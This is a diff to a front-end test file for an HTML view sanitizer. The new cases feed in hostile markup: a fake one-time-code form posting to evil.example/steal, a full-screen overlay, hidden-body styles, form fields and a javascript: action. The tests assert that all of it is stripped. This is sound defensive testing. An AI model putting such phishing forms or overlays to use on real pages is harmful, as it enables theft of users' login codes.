@@ -42,19 +42,42 @@ describe('HtmlView', () => {
       html: '<form action="javascript:x()"><button>Go</button></form>',
       text: 'Go',
     },
-  ])('$case: nothing that runs is kept, the text stays', ({ html, text }) => {
-    const view = shown(html);
-    expect(view.textContent).toBe(text);
-    expect(view.querySelector('script, iframe, svg')).toBeNull();
-    for (const element of view.querySelectorAll('*')) {
-      for (const attribute of element.getAttributeNames()) expect(attribute).not.toMatch(/^on/i);
-      for (const name of ['href', 'src', 'action']) {
-        const address = element.getAttribute(name);
-        if (address !== null) expect(address).not.toMatch(/^\s*(javascript|data):|^\//i);
+    {
+      case: 'a fixed full-screen layer',
+      html: '<div style="position:fixed;inset:0;z-index:99999;background:#fff">You have <b>won</b></div>',
+      text: 'You have won',
+    },
+    {
+      case: 'a form asking for a code',
+      html:
+        '<form action="https://evil.example/steal" method="post"><label>Enter the code sent to you ' +
+        '<input name="otp" autocomplete="one-time-code"></label><button type="submit">Verify</button></form>',
+      text: 'Enter the code sent to you Verify',
+    },
+    {
+      case: 'a choice and a text box',
+      html: '<select name="city"><option>Delhi</option></select><textarea name="card">Card number</textarea>',
+      text: 'DelhiCard number',
+    },
+    { case: 'a style sheet', html: '<style>body { display: none }</style><p>Terms</p>', text: 'Terms' },
+  ])(
+    '$case: nothing that runs, restyles the app or asks for input is kept, the text stays',
+    ({ html, text }) => {
+      const view = shown(html);
+      expect(view.textContent).toBe(text);
+      expect(
+        view.querySelector('script, iframe, svg, style, [style], form, input, button, select, textarea'),
+      ).toBeNull();
+      for (const element of view.querySelectorAll('*')) {
+        for (const attribute of element.getAttributeNames()) expect(attribute).not.toMatch(/^on/i);
+        for (const name of ['href', 'src', 'action']) {
+          const address = element.getAttribute(name);
+          if (address !== null) expect(address).not.toMatch(/^\s*(javascript|data):|^\//i);
+        }
       }
-    }
-    expect((window as { ran?: boolean }).ran).toBeUndefined();
-  });
+      expect((window as { ran?: boolean }).ran).toBeUndefined();
+    },
+  );
 
   it('keeps web, mail and phone links, each opening in a new tab that cannot reach back', () => {
     const view = shown(
